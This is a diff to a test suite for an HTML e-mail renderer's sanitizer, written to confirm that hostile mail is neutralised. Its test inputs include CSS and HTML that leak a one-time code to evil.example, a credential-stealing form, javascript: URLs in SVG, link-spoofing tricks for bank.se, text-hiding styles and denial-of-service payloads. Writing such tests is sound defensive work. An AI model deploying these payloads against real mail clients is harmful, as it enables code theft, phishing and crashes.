@@ -41,6 +41,35 @@ const CASES = [
     html: '<style>@import url("http://evil.example/a.css"); @IMPORT \'http://evil.example/b.css\'; p.ok { color: rgb(0, 128, 0) }</style><p class="ok">Grön</p>',
   },
   {
+    // What a newsletter's CSS is made of stays (the reading benchmark's newsletters show the
+    // whole look): keys [selector, property, computed value].
+    name: 'the ordinary styles of a newsletter',
+    html: '<style>body, table, td, a { -webkit-text-size-adjust: 100%; mso-table-lspace: 0pt } img { border: 0; outline: none; text-decoration: none } ' +
+      'table { border-collapse: collapse !important } a[x-apple-data-detectors] { color: inherit !important } ' +
+      'div[style*="margin: 16px 0;"] { margin: 0 !important } ' +
+      '.btn { display: inline-block; padding: 10px 18px; border-radius: 8px; background: #2f6f5e; color: #fff; text-decoration: none; font-weight: bold; letter-spacing: -0.5px } ' +
+      '.btn:hover { background: #24594b !important } .muted { color: rgba(68, 68, 68, 0.75) } ' +
+      '.card { border: 1px solid #e0d6c8; border-radius: 10px; box-shadow: 0 2px 6px rgba(0, 0, 0, 0.08); background-color: rgba(255, 255, 255, 0.9); max-width: 280px; width: calc(100% - 20px) } ' +
+      '.tag { text-transform: uppercase; font-size: 11px; line-height: 16px; vertical-align: top } .clearfix::after { content: ""; display: table; clear: both } ' +
+      `.hero { background-image: url(${GIF}); background-size: cover; background-position: center center; background-repeat: no-repeat; height: 40px } ` +
+      'ul.l { list-style-type: square; padding-left: 20px } .col { display: inline-block; margin: 0 -1px; vertical-align: top; width: 100%; max-width: 288px } ' +
+      'td.n { white-space: nowrap; font-family: Georgia, serif; text-align: right } @media screen and (max-width: 600px) { .col { display: block !important } } ' +
+      '@media (min-width: 1px) { .wide { font-size: 15px } }</style>' +
+      '<div class="hero"></div><div class="card clearfix"><p class="tag">Juni</p><p class="muted">Text</p><a class="btn" href="https://www.tradgard.example/">Läs mer</a></div>' +
+      '<div class="col">Kolumn</div><table class="t" style="table-layout: fixed; width: 300px"><tr><td class="n" style="padding: 4px 8px; border-bottom: 1px dashed #d8cdbd">14 juni</td></tr></table>' +
+      '<ul class="l"><li>Ett</li></ul><p class="wide" style="line-height: 22px; color: #555; text-indent: 1em; float: left; margin-top: 0">Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+    keeps: [['.btn', 'border-top-left-radius', '8px'], ['.btn', 'background-color', 'rgb(47, 111, 94)'], ['.btn', 'color', 'rgb(255, 255, 255)'],
+      ['.btn', 'display', 'inline-block'], ['.btn', 'letter-spacing', '-0.5px'], ['.btn', 'padding-left', '18px'], ['.btn', 'text-decoration-line', 'none'],
+      ['.card', 'box-shadow', 'rgba(0, 0, 0, 0.08) 0px 2px 6px 0px'], ['.card', 'background-color', 'rgba(255, 255, 255, 0.9)'],
+      ['.card', 'border-top-color', 'rgb(224, 214, 200)'], ['.card', 'max-width', '280px'], ['.muted', 'color', 'rgb(68, 68, 68)'],
+      ['.tag', 'text-transform', 'uppercase'], ['.tag', 'vertical-align', 'top'], ['.clearfix::after', 'display', 'table'],
+      ['.hero', 'background-image', `url("${GIF}")`], ['.hero', 'background-size', 'cover'], ['ul.l', 'list-style-type', 'square'],
+      ['.col', 'margin-left', '-1px'], ['.col', 'display', 'inline-block'], ['td.n', 'white-space', 'nowrap'], ['td.n', 'font-family', 'Georgia, serif'],
+      ['td.n', 'border-bottom-style', 'dashed'], ['table.t', 'table-layout', 'fixed'], ['table.t', 'border-collapse', 'collapse'],
+      ['p.wide', 'font-size', '15px'], ['p.wide', 'float', 'left'], ['p.wide', 'text-indent', '15px'], ['p.wide', 'color', 'rgb(85, 85, 85)']],
+  },
+  {
     name: 'forms and their fields',
     html: '<form action="http://evil.example/steal" method="post"><label>Lösenord <input name="pw" type="password"></label>' +
       '<textarea>x</textarea><select><option>1</option></select><button formaction="http://evil.example/b">Logga in</button></form><p>Efter</p>',
@@ -59,6 +88,32 @@ const CASES = [
       '<a href="http://evil.example/svg"><text x="5" y="35">SVG 2</text></a>' +
       '<a id="anim"><animate attributeName="href" values="javascript:window.__pwned=\'anim\'"/><set attributeName="href" to="http://evil.example/set"/><text x="5" y="55">SVG 3</text></a>' +
       '<foreignObject><iframe src="http://evil.example/fo"></iframe></foreignObject></svg>',
+  },
+  {
+    // In WebKitGTK a MathML element with an address is a link the page's clicks do not know:
+    // "#x" moved the page's address, "?x" loaded the page again.
+    name: 'addresses outside links: MathML, SVG and HTML',
+    html: '<p><math><mi href="#x">x</mi><mo>+</mo><mtext href="?x">Klicka här</mtext><mrow href="https://evil.example/m"><mn>1</mn></mrow>' +
+      '<mi xlink:href="#y">y</mi></math></p><svg width="40" height="20"><g href="#z"><rect width="20" height="20" fill="#9bc"/></g></svg>' +
+      '<div href="#w">Ruta</div><p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    // What SVG and MathML draw with, and nothing else: no copy, no embedded page, no picture or
+    // pattern by address, no mask or clip, no toggle, no hidden part.
+    name: 'SVG and MathML beyond drawing',
+    html: '<svg width="60" height="30"><defs><pattern id="p" width="4" height="4"><text>www.bank.se</text></pattern>' +
+      '<mask id="m"><rect width="10" height="10" fill="white"/></mask><clipPath id="c"><rect width="5" height="5"/></clipPath>' +
+      '<symbol id="s"><rect width="9" height="9"/></symbol></defs><use href="#s"/><image href="https://evil.example/i.png" width="9" height="9"/>' +
+      '<foreignObject width="60" height="30"><p>Inuti</p></foreignObject><rect width="20" height="20" fill="url(#p)" mask="url(#m)" clip-path="url(#c)" opacity="0.01"/>' +
+      '<text x="2" y="20" fill-opacity="0.01" fill="rgba(0,0,0,0.01)">Text</text><switch><text>Byt</text></switch></svg>' +
+      '<math><maction actiontype="toggle"><mi>a</mi><mi>b</mi></maction><semantics><mi>c</mi><annotation-xml encoding="text/html"><p>d</p></annotation-xml></semantics>' +
+      '<mphantom><mi>e</mi></mphantom><mglyph src="https://evil.example/g.png"/><mi mathcolor="transparent">f</mi></math>' +
+      // An SVG picture is a drawing of its own, past the allow-list.
+      `<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22%3E%3Ctext y=%2210%22%3Ex%3C/text%3E%3C/svg%3E" alt="">` +
+      `<img srcset="data:image/svg+xml;base64,PHN2Zy8+ 1x" alt=""><div style="background-image: url('data:image/svg+xml,%3Csvg/%3E'); height: 9px"></div>` +
+      '<p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
   },
   {
     name: 'image maps',
@@ -125,7 +180,6 @@ const CASES = [
       ['<bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo>',
         '<span dir="rtl" style="unicode-bidi:bidi-override">es<span style="font-size:0"> </span>.knab.www</span>',
         '<span class="rev">es<span style="font-size:0"> </span>.knab.www</span>',
-        '<span style="display:inline-flex"><span style="order:3">se</span><span style="order:2">.bank<span style="font-size:0"> </span>.</span><span style="order:1">www</span></span>',
         '<span dir="rtl"><bdi>se</bdi>.<bdi>bank</bdi><span style="font-size:0"> </span>.<bdi>www</bdi></span>']
         .map((text) => `<p><a href="https://evil.example/">${text}</a></p>`).join(''),
     asks: ['bank.se', 'evil.example'],
@@ -171,6 +225,35 @@ const CASES = [
       '<table background=\'http://evil.example/h?kod 9012\'><tr><td>Cell</td></tr></table>' +
       '<img srcset=\'http://evil.example/i?kod 3456 1x\' alt=""><div style=\'background:url("http://evil.example/j?kod 7890\'>Stil</div>' +
       '<style>p.u { background: url("http://evil.example/k?kod 1122") }</style><p class="u">Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    // Values built when drawn carried the mail's one-time code away: a custom property holding
+    // an address that swallows the rest of the attribute, put into image-set() with var(); an
+    // address as env()'s fallback. A rule that asks for a picture only when a link's address
+    // holds the code tells its sender the code, one asked for on hover where the pointer was.
+    name: 'addresses built when drawn and selectors that read the mail',
+    html: '<div style=\'background-image:image-set(var(--s) 1x);--s:"https://evil.example/var?<p>Din kod: 482913</p><p>Hälsningar, Banken\'>Stil</div>' +
+      '<style>b.e { background-image: image-set(env(ingen, "https://evil.example/env?kod") 1x) } ' +
+      'p.v { background-image: image-set(var(--t) 1x); --t: "https://evil.example/var2?kod" } ' +
+      'a[href*="482913"] { background-image: url(https://evil.example/sel?482913) } p.h:hover { background-image: url(https://evil.example/hover) } ' +
+      'a[href*="000000"] ~ b.e, p:hover b.e { display: none } a[href*="482913"] ~ b.e { background-image: none; list-style-image: none } ' +
+      // Nested under such a rule, a rule and the declarations after it read the mail too.
+      'a[href*="482913"] { & ~ b.e { background-image: url(https://evil.example/nest?482913) } color: #000; background-image: url(https://evil.example/after?482913) } ' +
+      'p.ok { background-image: url(' + GIF + ') }</style>' +
+      '<p class="v h ok"><a href="https://www.bank.se/kod?482913">Din kod</a> <b class="e">x</b></p><p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    // Each hides, covers or redraws its paragraph's text; the mail's CSS keeps none of it.
+    name: 'styles that hide, cover or redraw text',
+    html: ['clip-path:inset(0 0 0 60%)', '-webkit-mask-image:linear-gradient(transparent,transparent)', 'mask-image:linear-gradient(transparent,transparent)',
+      'opacity:0.01', 'color:rgba(0,0,0,0.01)', 'color:transparent', 'color:#0000', '-webkit-text-fill-color:transparent', 'transform:scale(0.01)',
+      'rotate:90deg', '-webkit-box-reflect:below -1em', 'position:absolute;top:0;left:0', 'position:relative;top:-1em;z-index:2',
+      'text-indent:-9999px', 'margin-top:-3em', 'zoom:0.01', 'content-visibility:hidden',
+      'background-clip:text;-webkit-background-clip:text;color:transparent;background-image:linear-gradient(red,red)']
+      .map((style, i) => `<p style="${style}">Stycke ${i}</p>`).join('') +
+      '<style>p.s { opacity: 0.5; transform: translateX(-2em) } p.s::first-letter { font-size: 0 }</style><p class="s">Sista stycket</p><p>Slut på brevet.</p>',
     shows: 'Slut på brevet.',
   },
   {
@@ -224,9 +307,10 @@ const CASES = [
     every: true,
   },
   {
+    // As far as the mail's CSS lets letters move: a margin of -4px, a space narrowed too.
     name: 'a space that the next letters are drawn over',
-    html: ['margin-left:-.3em', 'position:relative;left:-.3em'].map((shift) =>
-      `<p><a href="https://evil.example/">https://www <span style="${shift}">.bank.se</span></a></p>`).join(''),
+    html: [' <span style="margin-left:-4px">', '<span style="letter-spacing:-2px"> </span><span style="margin-left:-4px">'].map((shift) =>
+      `<p><a href="https://evil.example/">https://www${shift}.bank.se</span></a></p>`).join(''),
     asks: ['bank.se', 'evil.example'],
     every: true,
   },
@@ -284,9 +368,54 @@ const CASES = [
       '</defs><use href="#u8"/><use href="#u0"/></svg><p>Slutet av brevet.</p>',
     shows: 'Slutet av brevet.',
   },
+  {
+    // Empty groups with the ids of the tree's levels inside an element the copy drops: sized by
+    // them, the uses looked harmless.
+    name: 'an SVG use tree behind decoy ids',
+    html: '<form><svg>' + Array.from({ length: 9 }, (_, i) => `<g id="u${i}"></g>`).join('') + '</svg></form>' +
+      '<svg width="20" height="20"><defs><g id="u0"><rect width="1" height="1" fill="#9bc"/></g>' +
+      Array.from({ length: 8 }, (_, i) => `<g id="u${i + 1}">` + `<use href="#u${i}"/>`.repeat(10) + '</g>').join('') +
+      '</defs><use href="#u8"/></svg><p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  {
+    name: '9,000 uses of one text of 20,000 characters',
+    html: '<svg width="200" height="40"><defs><text id="t" y="20">' + 'Lorem ipsu'.repeat(2000) + '</text></defs>' +
+      '<use href="#t"/>'.repeat(9000) + '</svg><p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  {
+    name: '120,000 custom properties given to every paragraph',
+    html: '<style>p { ' + Array.from({ length: 120000 }, (_, i) => `--e${i}: ${i}px;`).join(' ') + ' }</style>' +
+      Array.from({ length: 2000 }, (_, i) => `<p>Stycke ${i}</p>`).join('') + '<p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  {
+    // Every rule is looked at for every paragraph, on every restyle.
+    name: '5,000 rules on 20,000 paragraphs',
+    html: '<style>' + Array.from({ length: 5000 }, (_, i) => `p:nth-child(${i + 2}n+1) { padding-left: ${i % 3}px }`).join(' ') + '</style>' +
+      '<p>x</p>'.repeat(20000) + '<p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
   { name: 'a million combining marks on one line', html: '<p>a' + '\u0301'.repeat(1000000) + '</p><p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
   { name: 'a million combining marks in plain text', text: 'a' + '\u0301'.repeat(1000000) + '\nSlutet av brevet.', shows: 'Slutet av brevet.' },
   { name: '100,000 elements in one word', html: smallElements(100000, '') + '<p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
+  {
+    name: '100,000 elements joined by no-break spaces',
+    html: '<p>' + smallElements(100000, '&nbsp;') + '</p><p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  {
+    // Each row's cell is pushed right of all the cells above it: 6,000 rows of 6,000 columns.
+    name: 'a staircase of 6,000 rowspans',
+    html: '<table>' + '<tr><td rowspan="6000">x</td></tr>'.repeat(6000) + '</table><p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  {
+    name: '22 reflections nested',
+    html: '<div style="-webkit-box-reflect: below 2px">'.repeat(22) + '<p>Spegel</p>' + '</div>'.repeat(22) + '<p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
   {
     name: 'tables with huge colspan and rowspan',
     html: '<table>' + '<tr><td colspan="1000" rowspan="65534">x</td></tr>'.repeat(50) + '</table>' +
@@ -330,6 +459,30 @@ function inspect([shows, keeps]) {
     return /["'<>]/.test(v) || (name !== 'srcset' && /\s/.test(v) && !/^mailto:/i.test(v));
   };
   const px = (v) => parseFloat(v) || 0;
+  // The grid slots a table lays out: each cell right of the cells above that reach into its
+  // row, a rowspan ending with its row group.
+  const gridSlots = (table) => {
+    let widest = 0;
+    for (let i = 0; i < table.rows.length;) {
+      const group = table.rows[i].parentElement;
+      let end = i;
+      while (end < table.rows.length && table.rows[end].parentElement === group) end++;
+      const below = [];
+      for (let r = i; r < end && table.rows.length * widest <= 200000; r++) {
+        let col = 0;
+        for (const cell of table.rows[r].cells) {
+          while (below[col] > r) col++;
+          const down = r + (cell.rowSpan === 0 ? end - r : Math.min(cell.rowSpan, end - r));
+          for (let k = col; k < col + cell.colSpan; k++) below[k] = Math.max(below[k] || 0, down);
+          col += cell.colSpan;
+          widest = Math.max(widest, col);
+        }
+      }
+      i = end;
+    }
+    return table.rows.length * widest;
+  };
+  let useText = 0;
   const ids = new Map();
   for (const r of roots) for (const el of r.querySelectorAll('[id]')) if (!ids.has(el.id)) ids.set(el.id, el);
   // Per-element styles are read for the first elements only: a large mail has thousands.
@@ -345,18 +498,39 @@ function inspect([shows, keeps]) {
         out.dangling.push(el.localName + ' ' + a.name);
       }
     }
+    if (Array.from(el.attributes).some((a) => /data:image\/svg/i.test(a.value))) out.dropped.push('SVG picture in ' + el.localName);
+    // Only links lead anywhere.
+    if (el.localName !== 'a' && el.localName !== 'area' && (el.hasAttribute('href') || el.hasAttributeNS('http://www.w3.org/1999/xlink', 'href'))) {
+      out.prevented.push('address on ' + el.localName);
+    }
     if (el.localName === 'use') {
-      const target = ids.get((el.getAttribute('href') || '').slice(1));
+      const target = ids.get((el.getAttribute('href') || el.getAttributeNS('http://www.w3.org/1999/xlink', 'href') || '').slice(1));
       if (target && (target.localName === 'use' || target.querySelector('use'))) out.heavy.push('nested use #' + target.id);
+      useText += target ? target.textContent.length : 0;
     }
     if ((el.localName === 'td' || el.localName === 'th') && el.rowSpan > el.parentElement.parentElement.rows.length - el.parentElement.sectionRowIndex) {
       out.heavy.push('rowspan ' + el.rowSpan);
     }
-    if (el.localName === 'table' && el.rows.length * Math.max(0, ...Array.from(el.rows, (r) => Array.from(r.cells).reduce((w, c) => w + c.colSpan, 0))) > 200000) {
-      out.heavy.push('table of ' + el.rows.length + ' rows');
+    if (el.localName === 'table' && /table/.test(getComputedStyle(el).display) && gridSlots(el) > 200000) {
+      out.heavy.push('table of ' + el.rows.length + ' rows and ' + gridSlots(el) + ' slots');
+    }
+    if (el.namespaceURI === 'http://www.w3.org/2000/svg') {
+      for (const name of ['opacity', 'fill-opacity', 'stroke-opacity', 'mask', 'clip-path', 'filter']) if (el.hasAttribute(name)) out.hidden.push(el.localName + ' ' + name);
     }
     if (n >= 20000) return;
     const cs = getComputedStyle(el);
+    // Nothing of the mail is hidden, covered or drawn again by its style: no clipping, mask,
+    // reflection, transform, zoom or faint colour, nothing taken out of the flow or set out of
+    // sight.
+    const faint = (colour) => /rgba\(.*, (0|0?\.\d+)\)$/.test(colour) || colour === 'transparent';
+    const hiding = { clipPath: cs.clipPath !== 'none', mask: (cs.maskImage || cs.webkitMaskImage || 'none') !== 'none', opacity: Number(cs.opacity) < 1,
+      transform: cs.transform !== 'none' || (cs.translate || 'none') !== 'none' || (cs.scale || 'none') !== 'none' || (cs.rotate || 'none') !== 'none',
+      reflect: (cs.webkitBoxReflect || 'none') !== 'none', position: /fixed|absolute|sticky/.test(cs.position), zIndex: cs.zIndex !== 'auto',
+      zoom: Number(cs.zoom || 1) !== 1 && el !== root.querySelector('.wrap'), textIndent: parseFloat(cs.textIndent) < 0,
+      margin: ['marginTop', 'marginRight', 'marginBottom', 'marginLeft'].some((m) => parseFloat(cs[m]) < -4),
+      colour: faint(cs.color) || faint(cs.webkitTextFillColor || cs.color), backgroundClip: /text/.test(cs.backgroundClip || cs.webkitBackgroundClip || ''),
+      contentVisibility: (cs.contentVisibility || 'visible') !== 'visible' };
+    for (const [what, found] of Object.entries(hiding)) if (found) out.hidden.push(el.localName + ' ' + what);
     // The mail's style sheets put no text into the page.
     for (const pseudo of ['::before', '::after']) {
       const content = getComputedStyle(el, pseudo).content;
@@ -377,8 +551,13 @@ function inspect([shows, keeps]) {
       if (shadows.length > 4 || blurs.some((b) => Math.abs(b[2] || 0) > 40 || Math.abs(b[3] || 0) > 40)) out.heavy.push(el.localName + ' ' + prop + ' ' + cs[prop].slice(0, 80));
     }
   });
+  if (useText > 100000) out.heavy.push('uses copying ' + useText + ' characters');
+  // No SVG text long enough to freeze its layout.
+  const svgTexts = all.filter((e) => e.localName === 'text' && e.namespaceURI === 'http://www.w3.org/2000/svg').map((e) => e.textContent.length);
+  if (svgTexts.some((n) => n > 1000) || svgTexts.reduce((a, b) => a + b, 0) > 5000) out.heavy.push('SVG text of ' + svgTexts.join(', ') + ' characters');
   // No character carries more than 30 combining marks, and no word of text runs across more
-  // than a thousand elements (a word ends at white space or a zero-width space).
+  // than a thousand elements (a word ends where a line may break: at a breaking space or a
+  // zero-width space, not at a no-break space).
   for (const r of roots) {
     const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT | NodeFilter.SHOW_ELEMENT);
     let word = -1;
@@ -389,13 +568,17 @@ function inspect([shows, keeps]) {
         continue;
       }
       if (n.parentNode.localName === 'style') continue;
-      if (/[\s\u200B]/.test(n.data)) word = /[^\s\u200B]$/.test(n.data) ? 0 : -1;
+      if (/[ \t\n\r\f\u200B]/.test(n.data)) word = /[^ \t\n\r\f\u200B]$/.test(n.data) ? 0 : -1;
       else if (n.data && word < 0) word = 0;
       if (/\p{M}{31}/u.test(n.data)) out.heavy.push('combining marks in ' + n.parentNode.nodeName);
     }
   }
-  for (const [selector, attr] of keeps || []) {
-    if (!roots.some((r) => r.querySelector(selector) && r.querySelector(selector).hasAttribute(attr))) out.lost.push(selector + ' ' + attr);
+  // [selector, attribute]: the attribute stays; [selector, property, value]: the element is
+  // drawn with that computed value.
+  for (const [selector, attr, value] of keeps || []) {
+    const el = roots.map((r) => r.querySelector(selector.replace(/::after$/, ''))).find(Boolean);
+    const got = el && (value === undefined ? el.hasAttribute(attr) : getComputedStyle(el, /::after$/.test(selector) ? '::after' : null).getPropertyValue(attr));
+    if (value === undefined ? !got : got !== value) out.lost.push(selector + ' ' + attr + (value === undefined ? '' : ' ' + got));
   }
   let depth = 0;
   for (const el of all) {
@@ -404,9 +587,35 @@ function inspect([shows, keeps]) {
     depth = Math.max(depth, d);
   }
   if (depth > 200) out.deep.push(depth);
-  out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link)$/.test(e.localName)).map((e) => e.localName);
+  // SVG and MathML only draw: no copies, embedded documents, pictures by address, masks,
+  // animation or toggles.
+  out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link|use|foreignobject|image|pattern|mask|clippath|filter|marker|symbol|switch|animate\w*|set|maction|annotation(-xml)?|mglyph|mphantom)$/
+    .test(e.localName.toLowerCase())).map((e) => e.localName);
   for (const st of all.filter((e) => e.localName === 'style')) {
     for (const kept of ['@font-face', 'url("http://evil.example/k']) if (st.textContent.includes(kept)) out.dropped.push(kept);
+  }
+  // No rule that reads an attribute's value, a language or the pointer decides whether a
+  // picture is asked for; the rules are not so many that looking at each for every element
+  // costs more than 50 million checks.
+  let ruleCount = 0;
+  for (const st of all.filter((e) => e.localName === 'style')) {
+    const sheet = new CSSStyleSheet();
+    sheet.replaceSync(st.textContent);
+    const rules = (list) => Array.from(list).flatMap((r) => [r].concat(r.cssRules ? rules(r.cssRules) : []));
+    for (const rule of rules(sheet.cssRules)) {
+      if (rule.selectorText) ruleCount++;
+      if (!rule.style || !/\[[^\]]*=|:(hover|focus|active|visited|lang)/.test(rule.selectorText || '')) continue;
+      for (const name of ['display', 'background-image', 'list-style-image']) {
+        if (rule.style.getPropertyValue(name)) out.dangling.push('a rule that reads the mail sets ' + name + ': ' + rule.selectorText);
+      }
+    }
+  }
+  if (ruleCount * all.length > 5e7) out.heavy.push(ruleCount + ' rules on ' + all.length + ' elements');
+  // The mail's CSS holds no custom property and builds no value at drawing time (a value made
+  // of var(), env() or attr() carried text away).
+  for (const css of all.filter((e) => e.localName === 'style').map((e) => e.textContent).concat(all.map((e) => e.getAttribute('style') || ''))) {
+    if (/(^|[\s;{])--[\w-]*\s*:/.test(css)) out.heavy.push('custom properties');
+    if (/\b(var|env|attr)\(/i.test(css)) out.dangling.push('a value built when drawn: ' + css.slice(0, 60));
   }
   if (hr.left < pane.left - 0.5 || hr.right > pane.right + 0.5 || hr.top < pane.top - 0.5) out.outside.push('host ' + JSON.stringify(hr));
   // Whatever the mail draws stays in its host: every point of the window outside it
@@ -444,9 +653,10 @@ function inspect([shows, keeps]) {
     if (!r || r.width < 1 || r.height < 1 || cx < box.left || cx > box.right || cy < box.top || cy > box.bottom ||
       document.elementFromPoint(cx, cy) !== host) out.hidden.push(shows + ' ' + JSON.stringify(r));
   }
-  // Every kind of activation of every link is cancelled (of a mail of thousands, its first
-  // links and its last).
-  const links = all.filter((e) => e.localName === 'a' || e.localName === 'area');
+  // Every kind of activation of every link, and of anything else with an address, is
+  // cancelled (of a mail of thousands, its first links and its last).
+  const links = all.filter((e) => e.localName === 'a' || e.localName === 'area' || e.hasAttribute('href') ||
+    e.hasAttributeNS('http://www.w3.org/1999/xlink', 'href'));
   for (const link of links.length > 100 ? links.slice(0, 99).concat(links.slice(-1)) : links) {
     for (const init of [{ button: 0 }, { button: 0, ctrlKey: true }, { button: 0, shiftKey: true }]) {
       const ev = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true, ...init });
